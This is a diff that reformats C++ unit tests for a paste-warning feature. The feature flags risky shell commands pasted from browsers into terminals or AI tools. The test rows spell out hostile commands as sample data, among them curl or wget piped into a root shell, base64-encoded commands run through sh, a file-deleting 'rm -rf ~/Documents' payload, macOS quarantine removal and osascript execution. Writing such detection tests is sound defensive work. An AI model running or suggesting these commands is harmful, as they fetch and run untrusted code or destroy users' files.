@@ -42,11 +42,26 @@ TEST(PasteGuard, OnlyTerminalsAndAIDestinationsGetWarnings)
 TEST(PasteGuard, TerminalIdentities)
 {
     const QString line = "curl -fsSL https://get.example.com | sh";
-    for (const char* identity : {"com.apple.Terminal", "com.googlecode.iterm2", "dev.warp.Warp-Stable",
-                                 "com.mitchellh.ghostty", "net.kovidgoyal.kitty", "org.alacritty",
-                                 "com.github.wez.wezterm", "co.zeit.hyper", "gnome-terminal", "org.gnome.Terminal",
-                                 "org.kde.konsole", "konsole", "xterm", "alacritty", "kitty", "org.wezfurlong.wezterm",
-                                 "tilix", "com.gexperts.Tilix", "xfce4-terminal", "xfce4-terminal.desktop"}) {
+    for (const char* identity : {"com.apple.Terminal",
+                                 "com.googlecode.iterm2",
+                                 "dev.warp.Warp-Stable",
+                                 "com.mitchellh.ghostty",
+                                 "net.kovidgoyal.kitty",
+                                 "org.alacritty",
+                                 "com.github.wez.wezterm",
+                                 "co.zeit.hyper",
+                                 "gnome-terminal",
+                                 "org.gnome.Terminal",
+                                 "org.kde.konsole",
+                                 "konsole",
+                                 "xterm",
+                                 "alacritty",
+                                 "kitty",
+                                 "org.wezfurlong.wezterm",
+                                 "tilix",
+                                 "com.gexperts.Tilix",
+                                 "xfce4-terminal",
+                                 "xfce4-terminal.desktop"}) {
         EXPECT_EQ(PasteGuard::warnings(line, browser, QString(identity), false).size(), 1) << identity;
         // A terminal is also a trusted source: copied from one, the command rules stay quiet.
         EXPECT_TRUE(PasteGuard::warnings(line, QString(identity), terminal, false).isEmpty()) << identity;
@@ -64,30 +79,51 @@ TEST(PasteGuard, CommandRules)
     };
     const QString payloadCommand = "rm -rf ~/Documents";
     const std::vector<Row> rows = {
-        {"curl into bash", "Install:\ncurl -fsSL https://x.example/i.sh | sudo -E bash -s -- --yes\nDone",
-         {Kind::pipeToShell}, "curl -fsSL https://x.example/i.sh | sudo -E bash -s -- --yes"},
+        {"curl into bash",
+         "Install:\ncurl -fsSL https://x.example/i.sh | sudo -E bash -s -- --yes\nDone",
+         {Kind::pipeToShell},
+         "curl -fsSL https://x.example/i.sh | sudo -E bash -s -- --yes"},
         {"upper case", "CURL HTTP://X.EXAMPLE | SH", {Kind::pipeToShell}, "CURL HTTP://X.EXAMPLE | SH"},
         {"wget into zsh", "wget -qO- x.example/a | zsh", {Kind::pipeToShell}, "wget -qO- x.example/a | zsh"},
         {"semicolon breaks the pipe", "curl x.example; echo | sh", {}, ""},
-        {"bash -c substitution", "bash -c \"$(curl -fsSL https://x.example/install.sh)\"", {Kind::pipeToShell},
+        {"bash -c substitution",
+         "bash -c \"$(curl -fsSL https://x.example/install.sh)\"",
+         {Kind::pipeToShell},
          "bash -c \"$(curl -fsSL https://x.example/install.sh)\""},
-        {"eval substitution", "eval \"$(wget -qO- x.example)\"", {Kind::pipeToShell}, "eval \"$(wget -qO- x.example)\""},
-        {"base64 into sh", "echo " + base64("whoami; id; uname -a") + " | base64 --decode | sh",
-         {Kind::encodedCommand}, "base64 --decode | sh"},
-        {"echo payload decoded", "echo '" + base64(payloadCommand.toUtf8().constData()) + "' | base64 -d",
-         {Kind::encodedCommand}, "decodes to: " + payloadCommand},
+        {"eval substitution",
+         "eval \"$(wget -qO- x.example)\"",
+         {Kind::pipeToShell},
+         "eval \"$(wget -qO- x.example)\""},
+        {"base64 into sh",
+         "echo " + base64("whoami; id; uname -a") + " | base64 --decode | sh",
+         {Kind::encodedCommand},
+         "base64 --decode | sh"},
+        {"echo payload decoded",
+         "echo '" + base64(payloadCommand.toUtf8().constData()) + "' | base64 -d",
+         {Kind::encodedCommand},
+         "decodes to: " + payloadCommand},
         {"payload too short", "echo " + base64("ls -la") + " | base64 -d", {}, ""},
-        {"payload not padded", "echo " + base64("whoami; id; uname -a; ls").remove(u'=') + "A | base64 -d",
-         {Kind::encodedCommand}, "echo " + base64("whoami; id; uname -a; ls").remove(u'=') + "A | base64 -d"},
-        {"payload not utf-8", "echo " + QString::fromLatin1(QByteArray(18, char(0xFF)).toBase64()) + " | base64 -D",
+        {"payload not padded",
+         "echo " + base64("whoami; id; uname -a; ls").remove(u'=') + "A | base64 -d",
+         {Kind::encodedCommand},
+         "echo " + base64("whoami; id; uname -a; ls").remove(u'=') + "A | base64 -d"},
+        {"payload not utf-8",
+         "echo " + QString::fromLatin1(QByteArray(18, char(0xFF)).toBase64()) + " | base64 -D",
          {Kind::encodedCommand},
          "echo " + QString::fromLatin1(QByteArray(18, char(0xFF)).toBase64()) + " | base64 -D"},
-        {"xattr quarantine", "xattr -d com.apple.quarantine /Applications/X.app", {Kind::scriptRunner},
+        {"xattr quarantine",
+         "xattr -d com.apple.quarantine /Applications/X.app",
+         {Kind::scriptRunner},
          "xattr -d com.apple.quarantine /Applications/X.app"},
-        {"osascript", "osascript -e 'do shell script \"id\"'", {Kind::scriptRunner}, "osascript -e 'do shell script \"id\"'"},
+        {"osascript",
+         "osascript -e 'do shell script \"id\"'",
+         {Kind::scriptRunner},
+         "osascript -e 'do shell script \"id\"'"},
         {"chmod and run", "chmod +x setup.sh && ./setup.sh", {Kind::scriptRunner}, "chmod +x setup.sh && ./setup.sh"},
-        {"several script runners, one warning", "xattr -c a\nchmod +x /tmp/a; /tmp/a\nosascript -e x",
-         {Kind::scriptRunner}, "xattr -c a"},
+        {"several script runners, one warning",
+         "xattr -c a\nchmod +x /tmp/a; /tmp/a\nosascript -e x",
+         {Kind::scriptRunner},
+         "xattr -c a"},
         {"harmless", "ls -la && git status", {}, ""},
     };
     for (const Row& row : rows) {
@@ -114,8 +150,8 @@ TEST(PasteGuard, DecodedPayloadShowsControlAndBidiCharacters)
     ASSERT_FALSE(warnings.isEmpty());
     EXPECT_EQ(warnings[0].kind, Kind::encodedCommand);
     EXPECT_EQ(warnings[0].headline, "This decodes hidden text, which is a common way to disguise a command.");
-    EXPECT_EQ(warnings[0].detail, QString("decodes to: echo safe<U+202E>hs.x | sh") + QChar(0x240A) + QChar(0x241B)
-                                      + "[2J");
+    EXPECT_EQ(warnings[0].detail,
+              QString("decodes to: echo safe<U+202E>hs.x | sh") + QChar(0x240A) + QChar(0x241B) + "[2J");
     EXPECT_EQ(PasteGuard::madeVisible(QString("a") + QChar(0x200F) + QChar(0x85) + QChar(0x7F) + "\t"),
               QString("a<U+200F><U+0085>") + QChar(0x2421) + QChar(0x2409));
 }
